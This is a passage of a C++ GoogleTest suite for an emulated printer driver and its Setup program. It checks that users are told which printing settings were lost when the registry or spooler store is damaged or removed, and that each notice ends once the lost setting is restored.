                            Says(at, "`" + rxtest::ProgramTyped("rxinstall") + " install --media " +
                                         std::filesystem::weakly_canonical(RX_MEDIA_ROOT).string() + " --printer PORT`"))
                    << at.output;
        }
    };
    for (const std::string& who : {eve, jurgen, ada}) toldAt(who, "both stores replaced", true, true, true);
    // eve's job: no inserted sheet (her printing preferences went too).
    r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, eve);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_FALSE(Says(r, "inserted sheet)")) << r.output;

    // Setup tells each person, in both its languages.
    for (const char* lang : {"", " /LANG:0411"}) {
        SCOPED_TRACE(std::string("Setup") + lang);
        const std::string in = root_ + "/../setup.in";
        rxtest::WriteFile(in, "ok\n");
        const e2e::CommandResult s =
            e2e::RunShell("cd " + ShellQuote(RX_MEDIA_ROOT) + " && env RX_ROOT=" + ShellQuote(root_) +
                          " RX_USER_NAME=" + ShellQuote(jurgen) + " RX_UI_RESPONDER=terminal ./Setup.exe" + lang +
                          " < " + ShellQuote(in));
        if (*lang == 0) {
            EXPECT_TRUE(Says(s, "What went with " + root_ + "/registry.db (found damaged on ")) << s.output;
            EXPECT_TRUE(Says(s, "\n- your default printer (choose it again)\n")) << s.output;
            EXPECT_TRUE(Says(s, "What went with " + root_ + "/spooler/spooler.db (found damaged on ")) << s.output;
            EXPECT_TRUE(Says(s, "\n- your printing preferences of each printer")) << s.output;
        } else {
            // "... and is not given back yet:", "your default printer"
            EXPECT_TRUE(Says(s, root_ + "/registry.db (")) << s.output;
            EXPECT_TRUE(Says(s, "\xe3\x81\xa8\xe3\x82\x82\xe3\x81\xab\xe5\xa4\xb1\xe3\x82\x8f\xe3\x82\x8c"))
                << s.output;  // ともに失われ
            EXPECT_TRUE(Says(s, "\xe3\x81\x82\xe3\x81\xaa\xe3\x81\x9f\xe3\x81\xae\xe9\x80\x9a\xe5\xb8\xb8"))
                << s.output;  // あなたの通常
        }
    }

    // The ways back, each as told. eve makes her inserted sheet again: her
    // job has it, her notice of the lists and preferences ends; the others'
    // stay.
    r = Run(root_, "rxprint", {"--sheet-terminal"}, eve, insert);
    ASSERT_EQ(r.status, 0) << r.output;
    r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, eve);
    EXPECT_TRUE(Says(r, "1 of them an inserted sheet")) << r.output;
    EXPECT_FALSE(Says(r, "The per-page list kept")) << r.output;
    // Jürgen chooses his default printer again.
    r = Run(root_, "rxprint", {"--make-default"}, jurgen);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "RX PCL 5e Printer is now the default printer of " + jurgen)) << r.output;
    toldAt(eve, "eve gave back hers", false, true, true);
    toldAt(jurgen, "Jürgen chose his default printer", true, false, true);
    toldAt(ada, "the others gave back theirs", true, true, true);

    // The computer's: the installation again, and the installed options
    // given again on each printer: told to nobody after.
    r = Install();
    ASSERT_EQ(r.status, 0) << r.output;
    for (const std::string& printer : {std::string(), installed_}) {
        std::vector<std::string> give = printer.empty() ? std::vector<std::string>{}
                                                        : std::vector<std::string>{"--printer", printer};
        give.insert(give.end(), {"--device", "804=Installed", "--list-settings"});
        r = Run(root_, "rxprint", give, ada);
        ASSERT_EQ(r.status, 0) << r.output;
    }
    // (The NT 4.0 printer rxprint made is one of the printers now.)
    r = Run(root_, "rxprint", {"--nt4", "--device", "804=Installed", "--list-settings"}, ada);
    ASSERT_EQ(r.status, 0) << r.output;
    toldAt(eve, "the computer's given back", false, true, false);
    toldAt(ada, "the computer's given back", true, true, false);
}

// The registry found damaged took the printers' installed options; Setup
// names their way back: the printer's properties, Device Settings. Given
// there (Setup installs the printer again, Properties on its finish page,
// the finisher installed, OK), they are made good for that printer, and
// with rxprint's own printer given its own with --device, no door tells
// them any more. (Before, only rxprint --device ended the notice: the way
// Setup names left it told at every start.)
TEST_F(DamagedStores, SetupsDeviceSettingsGiveTheInstalledOptionsBack) {
    Damage("registry.db", Harm::Garbage);
    e2e::CommandResult r = Rxprint({"--output", root_ + "/out.prn", "--device", "804=Installed"}, "ada");
    ASSERT_EQ(r.status, 0) << r.output;
    const std::string item =
        "\n- the printers' installed options and the settings kept for each printer (give the options again in each "
        "printer's properties, Device Settings)\n";
    const std::string told = "the printers' installed options (such as the finisher) and the settings kept for each "
                             "printer, with the registry";
    auto setup = [&](const std::string& typed) { return RunSetup("bob", typed); };
    // The installed printer's options are still to be given.
    e2e::CommandResult s = setup("ok\n");
    ASSERT_TRUE(Says(s, item)) << s.output;
    r = Run(root_, "rxinstall", {"list"}, "bob");
    ASSERT_TRUE(Says(r, told)) << r.output;
    // Licence, readme, install, the printer on LPT1: given by its port,
    // Next, Install; on the finish page Properties: the finisher
    // installed, OK; Finish.
    s = setup("ok\nclick 1006\nclick 1143\nclick 1143\nclick 1012\nclick 1014\nchoose 1061 LPT1:  Local Port\n"
              "click 1063\nclick 1025\nclick 1030\nclick 1025\nselect 804 1\nok\nclick 1033\n");
    ASSERT_EQ(s.status, 0) << s.output;
    ASSERT_TRUE(Says(s, "listbox 1022 (0 of 1) {*" + installed_ + " (LPT1:)}")) << s.output;
    ASSERT_TRUE(Says(s, "combo 804 \"Installed\" (1 of 2)")) << s.output;
    s = setup("ok\n");
    EXPECT_FALSE(Says(s, item)) << s.output;
    for (const char* who : {"bob", "eve"}) {
        r = Run(root_, "rxinstall", {"list"}, who);
        EXPECT_FALSE(Says(r, told)) << who << "\n" << r.output;
    }
    // The finisher is the printer's: a stapled job is taken.
    r = Rxprint({"--printer", installed_, "--list-settings", "--set", "130=on"}, "eve");
    EXPECT_EQ(r.status, 0) << r.output;
}

// The items of a store's loss are noted in one step, each with the time
// it is written: on a loaded machine the step runs over the turn of a
// second, and each person's items (lists, default printer, library) carry
// the second after the machine's. Setup tells the loss in one box all the
// same, under the time of its first item, so that the box takes one
// answer and the next typed go to the wizard's pages. (Before, each time
// was a box of its own, and a second box took the wizard's answers.)
TEST_F(DamagedStores, SetupTellsAStoresLossInOneBoxThoughItsItemsCarryTwoTimes) {
    Damage("registry.db", Harm::Garbage);
    const e2e::CommandResult r = Rxprint({"--output", root_ + "/out.prn"}, "ada");
    ASSERT_EQ(r.status, 0) << r.output;
    // The record as a step over the turn of a second writes it: each line
    // with its check, the record with its seal.
    const std::string record = root_ + "/losses";
    auto checked = [](const std::string& text) {
        char check[16];
        std::snprintf(check, sizeof check, "#%08x", rx::Crc32(text));
        return text + "\t" + check + "\n";
    };
    std::string rewritten, first;
    size_t lines = 0, later = 0;
    std::istringstream in(rxtest::ReadFile(record));
    for (std::string line; std::getline(in, line);) {
        std::string text = line.substr(0, line.rfind('\t'));
        if (text.rfind("end\t", 0) == 0) continue;
        std::vector<std::string> f;
        for (size_t from = 0;;) {
            const size_t tab = text.find('\t', from);
            f.push_back(text.substr(from, tab == std::string::npos ? tab : tab - from));
            if (tab == std::string::npos) break;
            from = tab + 1;
        }
        // item id kind topic source aside since what wayBack owner
        if (f.size() >= 10 && f[0] == "item" && f[4] == root_ + "/registry.db") {
            std::tm tm{};
            ASSERT_NE(strptime(f[6].c_str(), "%Y-%m-%d %H:%M:%S UTC", &tm), nullptr) << f[6];
            if (first.empty()) first = f[6];
            if (f[2] == "each") {
                const std::time_t next = timegm(&tm) + 1;
                gmtime_r(&next, &tm);
                char stamp[40];
                std::strftime(stamp, sizeof stamp, "%Y-%m-%d %H:%M:%S UTC", &tm);
                f[6] = stamp;
                ++later;
            }
            text.clear();
            for (size_t i = 0; i < f.size(); ++i) text += (i ? "\t" : "") + f[i];
        }
        rewritten += checked(text);
        ++lines;
    }
    ASSERT_EQ(later, 3u) << rxtest::ReadFile(record);
    rewritten += checked("end\t" + std::to_string(lines));
    rxtest::WriteFile(record, rewritten);

    const std::string box = "What went with " + root_ + "/registry.db (found damaged on ";
    const e2e::CommandResult s = RunSetup("bob", "ok\n");
    size_t boxes = 0;
    for (size_t at = s.output.find(box); at != std::string::npos; at = s.output.find(box, at + 1)) ++boxes;
    EXPECT_EQ(boxes, 1u) << s.output;
    EXPECT_TRUE(Says(s, box + first + ") and is not given back yet:")) << s.output;
    for (const char* item : {"\n- your lists of each printer", "\n- your default printer (choose it again)",
                             "\n- your registrations of setting files", "\n- the printers' installed options"})
        EXPECT_TRUE(Says(s, item)) << item << "\n" << s.output;
    // Nothing of the record was taken for damaged.
    EXPECT_FALSE(Says(s, "what the record of what went said")) << s.output;
}

// The spooler's store found damaged took each person's printing
// preferences; Setup names their way back: the printer's Printing
// Preferences. bob keeps them there (Setup installs the printer again,
// Preferences on its finish page, copies 3, OK): they are his from then on,
// his jobs print them without a word and Setup no longer tells him; alice,
// who has not kept hers again, is still told. (Before, the finish page
// stored them as the printer's defaults only, and bob was told at every
// start.)
TEST_F(DamagedStores, SetupsPreferencesAreThePersonsOwnAgain) {
    Damage("spooler/spooler.db", Harm::Garbage);
    e2e::CommandResult r = Rxprint({"--output", root_ + "/out.prn"}, "ada");
    ASSERT_EQ(r.status, 0) << r.output;
    const std::string item =
        "\n- your printing preferences of each printer (keep them again in the printer's Printing Preferences)\n";
    e2e::CommandResult s = RunSetup("bob", "ok\n");
    ASSERT_TRUE(Says(s, item)) << s.output;
    // Licence, readme, install, the printer on LPT1: given by its port,
    // Next, Install; on the finish page Preferences: copies 3, OK; Finish.
    s = RunSetup("bob",
                 "ok\nclick 1006\nclick 1143\nclick 1143\nclick 1012\nclick 1014\nchoose 1061 LPT1:  Local Port\n"
                 "click 1063\nclick 1025\nclick 1030\nclick 1026\nset 103 3\nok\nclick 1033\n");
    ASSERT_EQ(s.status, 0) << s.output;
    ASSERT_TRUE(Says(s, "listbox 1022 (0 of 1) {*" + installed_ + " (LPT1:)}")) << s.output;
    s = RunSetup("bob", "ok\n");
    EXPECT_FALSE(Says(s, item)) << s.output;
    const std::string went = "the printing preferences that bob kept for the printer \"" + installed_ + "\"";
    std::string job;
    r = PrintAs(DoorOf(true), "bob", job);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_FALSE(Says(r, went)) << r.output;
    EXPECT_EQ(Pjl(job, "QTY"), "3");
    s = RunSetup("alice", "ok\n");
    EXPECT_TRUE(Says(s, item)) << s.output;
    r = PrintAs(DoorOf(true), "alice", job);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "the printing preferences that alice kept for the printer")) << r.output;
}

// The registry alone lost: eve's printing preferences keep her per-page
// list on, the list itself went. Her job prints without the inserted sheet
// and says which list and why, every time, until she makes the list again
// as she is told; then it prints the inserted sheet, without a word.
TEST_F(DamagedStores, AJobWhosePageListWentSaysSoUntilItIsMadeAgain) {
    const std::string own = root_ + "/out.prn";
    const std::string insert =
        "tab 1\nclick 215\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\nok\n";
    e2e::CommandResult r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve", insert);
    ASSERT_EQ(r.status, 0) << r.output;
    r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
    ASSERT_TRUE(Says(r, "1 of them an inserted sheet")) << r.output;
    Damage("registry.db", Harm::Garbage);
    r = Run(root_, "rxprint", {"--output", own}, "ada");
    ASSERT_TRUE(Says(r, root_ + "/registry.db is damaged")) << r.output;
    const std::string told = "the driver says: Stored Lists: The per-page list kept in the printing preferences (list "
                             "1) holds no pages stored for this printer: the lists kept for this printer went with the "
                             "registry " + root_ + "/registry.db, found damaged on ";
    for (int time = 1; time <= 2; ++time) {
        SCOPED_TRACE("eve's job, time " + std::to_string(time));
        r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_TRUE(Says(r, told)) << r.output;
        EXPECT_TRUE(Says(r, "3 pages (1 per sheet: 3 sides)")) << r.output;
        EXPECT_TRUE(Says(r, "what went of eve's: the lists kept for each printer")) << r.output;
        EXPECT_TRUE(Says(r, "`" + rxtest::ProgramTyped("rxprint") + " --sheet-terminal`")) << r.output;
    }
    // The way back she is told: the list made again in the sheet (its
    // per-page setting still on in her printing preferences).
    r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve",
            "tab 1\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\nok\n");
    ASSERT_EQ(r.status, 0) << r.output;
    r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "1 of them an inserted sheet")) << r.output;
    EXPECT_FALSE(Says(r, "The per-page list kept")) << r.output;
    EXPECT_FALSE(Says(r, "what went of eve's: the lists")) << r.output;
    // alice, a person of the time, is still told hers went (she has not
    // stored them since); ada, who came after, is not.
    r = Run(root_, "rxprint", {"--list-settings"}, "alice");
    EXPECT_TRUE(Says(r, "what went of alice's: the lists kept for each printer")) << r.output;
    r = Run(root_, "rxprint", {"--list-settings"}, "ada");
    EXPECT_FALSE(Says(r, "what went of ada's: the lists")) << r.output;

    // The registry removed this time (its log and index left): eve's job
    // says her list went with a registry found missing, as her notice does,
    // not found damaged.
    ASSERT_EQ(std::remove((root_ + "/registry.db").c_str()), 0);
    r = Run(root_, "rxprint", {"--output", own}, "ada");
    ASSERT_TRUE(Says(r, root_ + "/registry.db is missing")) << r.output;
    r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "holds no pages stored for this printer: the lists kept for this printer went with the "
                        "registry " + root_ + "/registry.db, found missing (removed) on "))
        << r.output;
    EXPECT_FALSE(Says(r, "for this printer went with the registry " + root_ + "/registry.db, found damaged on "))
        << r.output;
    EXPECT_TRUE(Says(r, "what went of eve's: the lists kept for each printer (watermark texts, form files, per-page "
                        "lists such as inserted sheets, font substitutions), with the registry " + root_ +
                        "/registry.db, found missing (removed) on "))
        << r.output;
}

// eve keeps a custom size of her own (User Defined Size 1, 150 x 250 mm) on
// the installed printer; the registry that stored the size is lost, and dan
// defines another size (User Defined Size 2), which ends the computer's
// notice of the sizes. eve's job on her kept size prints on the size stored
// now (the driver's 210 x 210 mm) and says so, with the size she kept, every
// time, and so does her sheet when it opens, until she defines it again;
// then it prints on hers without a word.
// dan's job on his size and eve's job on another paper say nothing.
TEST_F(DamagedStores, AJobOnACustomSizeThatWentSaysSoUntilItIsDefinedAgain) {
    const Door d = DoorOf(true);
    const std::string eveSize =
        "choose 111 Custom Size Settings...\nset 2215 \xe6\x9d\xb1 Size\nset 2204 150\nset 2207 250\nok\nyes\nok\n";
    const std::string danSize = "choose 111 Custom Size Settings...\nselect 2201 1\nset 2215 Dan\nset 2204 120\nset "
                                "2207 200\nok\nyes\nok\n";
    std::vector<std::string> sheet = d.args;
    sheet.push_back("--sheet-terminal");
    const std::string told = "The custom paper size kept in the printing preferences (User Defined Size 1, 150 x 250 "
                             "mm) is not stored for this printer any more: that size holds \"User Defined Size 1\", "
                             "210 x 210 mm, now.";
    const std::string notStored = "is not stored for this printer any more: that size holds";
    e2e::CommandResult r = Run(root_, "rxprint", sheet, "eve", eveSize);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, "the printing preferences are kept")) << r.output;
    std::string job;
    r = PrintAs(d, "eve", job);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, "custom size 1 \"\xe6\x9d\xb1 Size\" (150.0 x 250.0 mm)")) << r.output;
    EXPECT_FALSE(Says(r, notStored)) << r.output;

    Damage("registry.db", Harm::Garbage);
    r = PrintAs(d, "ada", job);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, root_ + "/registry.db is damaged")) << r.output;
    r = Run(root_, "rxprint", sheet, "dan", danSize);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, "the printing preferences are kept")) << r.output;
    r = PrintAs(d, "dan", job);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "custom size 2 \"Dan\" (120.0 x 200.0 mm)")) << r.output;
    EXPECT_FALSE(Says(r, "what went of this computer's: the custom paper sizes")) << r.output;
    EXPECT_FALSE(Says(r, notStored)) << r.output;

    // eve's job, twice: on the size stored, and told.
    for (int i = 0; i < 2; ++i) {
        r = PrintAs(d, "eve", job);
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_TRUE(Says(r, "custom size 1 \"User Defined Size 1\" (210.0 x 210.0 mm)")) << r.output;
        EXPECT_TRUE(Says(r, "the driver says: User-Defined Paper Size: " + told)) << r.output;
        EXPECT_TRUE(Says(r, "This job prints on the size stored; define the size again in the printing "
                            "preferences (Document Size, Custom Size Settings..., then OK) to print on it."))
            << r.output;
        EXPECT_EQ(Pjl(job, "CUSTOMPAPER0"), "\"M,2100,2100\"") << r.output;
    }
    // A job on another paper tells nothing of the size (the sheet that
    // makes the change opens on the kept size, and says so).
    r = PrintAs(d, "eve", job, {"--paper", "a4"});
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_FALSE(Says(r, "the driver says: User-Defined Paper Size")) << r.output;
    EXPECT_NE(Pjl(job, "PAPER"), "CUSTOMPAPER0") << r.output;
    // Her sheet says the same when it opens, and shows the size stored.
    std::vector<std::string> listing = d.args;
    listing.push_back("--list-settings");
    r = Rxprint(listing, "eve");
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "the document sheet says: User-Defined Paper Size: " + told)) << r.output;
    EXPECT_TRUE(Says(r, "The printing preferences show the size stored; define the size again (Document Size, "
                        "Custom Size Settings..., then OK) to print on it."))
        << r.output;
    r = Rxprint(listing, "dan");
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_FALSE(Says(r, notStored)) << r.output;

    // The way back, as told: she answers the notice and defines her size
    // again.
    r = Run(root_, "rxprint", sheet, "eve", "ok\n" + eveSize);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, "the printing preferences are kept")) << r.output;
    r = PrintAs(d, "eve", job);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_TRUE(Says(r, "custom size 1 \"\xe6\x9d\xb1 Size\" (150.0 x 250.0 mm)")) << r.output;
    EXPECT_FALSE(Says(r, notStored)) << r.output;
    EXPECT_EQ(Pjl(job, "CUSTOMPAPER0"), "\"M,1500,2500\"") << r.output;
    r = Rxprint(listing, "eve");
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_FALSE(Says(r, notStored)) << r.output;
}

// Each notice of what went of a person's with the registry ends when what
// it names is back, never when a door closes: the registrations of setting
// files stay told while the library holds none of the person's files, and
// end once the person registers their file again (Organize Library,
// Register, as the notice says); the lists stay told when the sheet is
// applied with the lists as they were, and end once the person makes their
// entries again and applies them. Each person's own notice only.
TEST_F(DamagedStores, ANoticeOfWhatWentEndsWhenItsThingIsBackNotWhenADoorCloses) {
    const std::string own = root_ + "/out.prn";
    // eve saves her settings as Mine.qsf (and keeps her printing
    // preferences); ada keeps hers: both are people of the root.
    e2e::CommandResult r =
        Run(root_, "rxprint", {"--sheet-terminal"}, "eve", "click 170\n2582\nset 2505 Mine\nok\nok\n");
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, "the printing preferences are kept")) << r.output;
    r = Run(root_, "rxprint", {"--sheet-terminal"}, "ada", "ok\n");
    ASSERT_EQ(r.status, 0) << r.output;
    Damage("registry.db", Harm::Garbage);
    r = Rxprint({"--output", own}, "ada");
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, root_ + "/registry.db is damaged")) << r.output;
    const std::string mine = "C:\\Documents and Settings\\eve\\My Documents\\Mine.qsf";
    const struct {
        const char* what;
        std::string told;        // the notice, after "what went of <person>"
        std::string wayBack;     // what the notice names as the way back
        std::string doorCloses;  // typed at the sheet: a door opened and closed, nothing given back
        std::string back;        // typed at the sheet: the way back
        std::string shown;       // what the sheet shows once it is back
    } cases[] = {
        {"the registrations of setting files", "'s: the registrations of setting files in the setting library, if any",
         "Register the setting files again in the setting library (Organize Library in the printer's document "
         "sheet): `" + rxtest::ProgramTyped("rxprint") + " --sheet-terminal`",
         "click 170\n2584\nclick 2575\ncancel\n",
         "click 170\n2584\nclick 2572\n" + mine + "\n\nclick 2575\ncancel\n",
         "listbox 2563 (1 of 2) {Standard |*Mine}"},
        {"the lists", "'s: the lists kept for each printer (watermark texts, form files, per-page lists",
         "Make the entries again in the printer's document sheet and apply them (ok): `" + rxtest::ProgramTyped("rxprint") +
             " --sheet-terminal`",
         "ok\n",
         "tab 1\nclick 215\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\nok\n",
         "the printing preferences are kept"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        for (const char* who : {"eve", "ada"}) {
            r = Rxprint({"--output", own}, who);
            ASSERT_EQ(r.status, 0) << r.output;
            ASSERT_TRUE(Says(r, std::string("what went of ") + who + c.told)) << r.output;
            EXPECT_TRUE(Says(r, c.wayBack)) << r.output;
        }
        // A door opened and closed: the notice stays.
        r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve", c.doorCloses);
        ASSERT_EQ(r.status, 0) << r.output;
        r = Rxprint({"--output", own}, "eve");
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_TRUE(Says(r, "what went of eve" + c.told)) << r.output;
        // The way back, as told: it ends eve's notice, not ada's.
        r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve", c.back);
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_TRUE(Says(r, c.shown)) << r.output;
        r = Rxprint({"--output", own}, "eve");
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_FALSE(Says(r, "what went of eve" + c.told)) << r.output;
        r = Rxprint({"--output", own}, "ada");
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_TRUE(Says(r, "what went of ada" + c.told)) << r.output;
    }
}

// A value of eve's lists changed outside the driver (another type, cut
// short): her job prints without the entry it names, and says which value
// and why, every time, while the others' jobs say nothing; a per-page list
// made again in the sheet and stored anew prints its inserted sheet again,
// without a word, and a watermark whose size cannot be read, stored anew,
// keeps the size the sheet shows of it.
TEST_F(DamagedStores, AJobWhoseListEntryCannotBeReadSaysSo) {
    const std::string insert =
        "tab 1\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\n";
    const std::string keeps = "tab 3\nclick 501\nclick 503\nclick 1104\nset 1106 EVEMARK\nchoose 1108 DejaVu "
                              "Sans\nok\ntab 1\nclick 215\n" + insert + "ok\n";
    std::vector<BYTE> shortRecord(40, 0);
    shortRecord[0] = 2;
    const struct {
        const char* what;
        const char16_t* list;   // the list's key below the printer's
        const char16_t* entry;  // the entry's key below it
        const char16_t* value;
        DWORD type;
        std::vector<BYTE> data;
        std::string told;       // what eve's job says
        std::string without;    // what her job's summary lacks
        bool remade;            // the per-page list made again as told
    } cases[] = {
        {"a per-page entry of another type", u"InterSheet", u"InterSheetList1", u"ISPageListData0", REG_DWORD,
         {5, 0, 0, 0},
         "the driver says: Stored Lists: The per-page list kept in the printing preferences (list 1) is not stored "
         "whole for this printer: the value \"ISPageListData0\" under \"InterSheet\\InterSheetList1\" has the "
         "wrong type.",
         "1 of them an inserted sheet", true},
        {"a per-page entry cut short", u"InterSheet", u"InterSheetList1", u"ISPageListData0", REG_BINARY, shortRecord,
         "the value \"ISPageListData0\" under \"InterSheet\\InterSheetList1\" holds 40 bytes where 280 belong.",
         "1 of them an inserted sheet", true},
        {"a watermark size of another type", u"WaterMark", u"WMarkListData12", u"Watermark Size", REG_BINARY,
         {72, 0, 0, 0},
         "the driver says: Stored Lists: The watermark kept in the printing preferences (entry 13 of the watermark "
         "list) is not stored for this printer: the value \"Watermark Size\" under \"WaterMark\\WMarkListData12\" "
         "has the wrong type.",
         "", false},
    };
    int n = 0;
    for (const auto& c : cases) {
        SCOPED_TRACE(c.what);
        // A root of its own for each case: this process keeps the registry
        // it opened.
        root_ = suite_->path() + "/case" + std::to_string(++n);
        ASSERT_EQ(e2e::RunShell("cp -a " + ShellQuote(suite_->path() + "/prepared") + " " + ShellQuote(root_)).status,
                  0);
        const std::string own = root_ + "/out.prn";
        e2e::CommandResult r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve", keeps);
        ASSERT_EQ(r.status, 0) << r.output;
        r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
        ASSERT_TRUE(Says(r, "1 of them an inserted sheet")) << r.output;
        ASSERT_FALSE(Says(r, "Stored Lists")) << r.output;
        InRegistry([&] {
            WCHAR path[RV_REGISTRY_PATH_CCH] = {};
            ASSERT_TRUE(bBuildPrinterUserKey(path, u"RX PCL 5e Printer", c.list, c.entry, RV_REGISTRY_PATH_CCH));
            HKEY k = nullptr;
            ASSERT_EQ(RegOpenKeyExW(HKEY_USERS, (u"eve\\" + std::u16string(path)).c_str(), 0, KEY_ALL_ACCESS, &k),
                      ERROR_SUCCESS);
            EXPECT_EQ(RegSetValueExW(k, c.value, 0, c.type, c.data.data(), static_cast<DWORD>(c.data.size())),
                      ERROR_SUCCESS);
            RegCloseKey(k);
        });
        for (int time = 1; time <= 2; ++time) {
            SCOPED_TRACE("eve's job, time " + std::to_string(time));
            r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
            ASSERT_EQ(r.status, 0) << r.output;
            EXPECT_TRUE(Says(r, c.told)) << r.output;
            if (!c.without.empty()) EXPECT_FALSE(Says(r, c.without)) << r.output;
        }
        r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "alice");
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_FALSE(Says(r, "Stored Lists")) << r.output;
        if (!c.remade && std::u16string(c.list) == u"WaterMark") {
            // Stored anew as the sheet shows it (its question answered yes):
            // the watermark's size is a new watermark's, 72, not 0; her job
            // then says nothing.
            r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve", "yes\nok\n");
            ASSERT_EQ(r.status, 0) << r.output;
            const std::pair<DWORD, DWORD> stored = InRegistry([&] {
                WCHAR path[RV_REGISTRY_PATH_CCH] = {};
                std::pair<DWORD, DWORD> typeAndValue{0, 0};
                if (!bBuildPrinterUserKey(path, u"RX PCL 5e Printer", c.list, c.entry, RV_REGISTRY_PATH_CCH))
                    return typeAndValue;
                HKEY k = nullptr;
                if (RegOpenKeyExW(HKEY_USERS, (u"eve\\" + std::u16string(path)).c_str(), 0, KEY_READ, &k) !=
                    ERROR_SUCCESS)
                    return typeAndValue;
                DWORD cb = sizeof typeAndValue.second;
                RegQueryValueExW(k, c.value, nullptr, &typeAndValue.first,
                                 reinterpret_cast<BYTE*>(&typeAndValue.second), &cb);
                RegCloseKey(k);
                return typeAndValue;
            });
            EXPECT_EQ(stored.first, static_cast<DWORD>(REG_DWORD));
            EXPECT_EQ(stored.second, 72u);
            r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
            ASSERT_EQ(r.status, 0) << r.output;
            EXPECT_FALSE(Says(r, "Stored Lists")) << r.output;
        }
        if (!c.remade) continue;
        // The way back: the list stored anew (the sheet's question answered
        // yes) with its entry made again.
        r = Run(root_, "rxprint", {"--sheet-terminal"}, "eve", "yes\n" + insert + "ok\n");
        ASSERT_EQ(r.status, 0) << r.output;
        r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, "eve");
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_TRUE(Says(r, "1 of them an inserted sheet")) << r.output;
        EXPECT_FALSE(Says(r, "Stored Lists")) << r.output;
    }
}

// A store removed (by a person, or a program between two steps): alone,
// its write-ahead log and index left beside it as only a store that was
// there leaves them, with them (`rm registry.db*`), or with the spooler's
// whole folder; the state root's record of the stores made knows it was
// there. The next run names it as missing, with what went with it, and
// goes on with a new one; every door each person opens after
// (rxprint, rxinstall, rxlogon, Setup) tells alice and bob what went of
// theirs and of the computer's, with the command that brings it back. The
// commands as told are run: the installation brings the computer's part
// back (its notice ends for both), alice's own part made again ends hers
// only. A fresh state root, and the prepared one with nothing removed, say
// nothing of it at any door.
// Each case a test of its own, on its own copy of the prepared root.
namespace {

struct Removal {
    const char* name;
    const char* store;          // removed (nullptr: nothing)
    std::vector<const char*> removed;  // below the state root (a folder with all it holds)
    bool fresh;                 // a new state root instead of the prepared one
    const char* mine;           // what each person is told went of theirs
    const char* computers;      // and of the computer's
    const char* kept;           // what alice keeps again, at the command she is told
};

constexpr const char* kRegistryMine =
    "the lists kept for each printer (watermark texts, form files, per-page lists such as inserted sheets, font "
    "substitutions), with the registry ";
constexpr const char* kRegistryComputers =
    "the uninstall registration, the cipher's key table of the secret texts and the settings of the Standard "
    "TCP/IP and LPR ports, which the set-up of the printers rxinstall installed wrote, with the registry ";
constexpr const char* kSpoolerMine = "the printing preferences kept for each printer, with the spooler's store ";
// The spooler's store names each printer it held (the installed one on
// LPT1:); "%s" stands for the printer's name.
constexpr const char* kSpoolerComputers =
    "the printer %s on the port LPT1: (its driver RXA PCL Driver), with its jobs, with the spooler's store ";

// The sheet's notice at its opening answered (alice's kept staple and punch
// went with the finisher the registry held), then a list entry made again
// (a sheet inserted before page 2), then ok.
constexpr const char* kListEntryAgain =
    "ok\ntab 1\nclick 215\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\nok\n";

const Removal kRemovals[] = {
    {"RegistryDb", "registry.db", {"registry.db"}, false, kRegistryMine, kRegistryComputers, kListEntryAgain},
    {"RegistryDbWithItsLogAndIndex", "registry.db", {"registry.db", "registry.db-wal", "registry.db-shm"}, false,
     kRegistryMine, kRegistryComputers, kListEntryAgain},
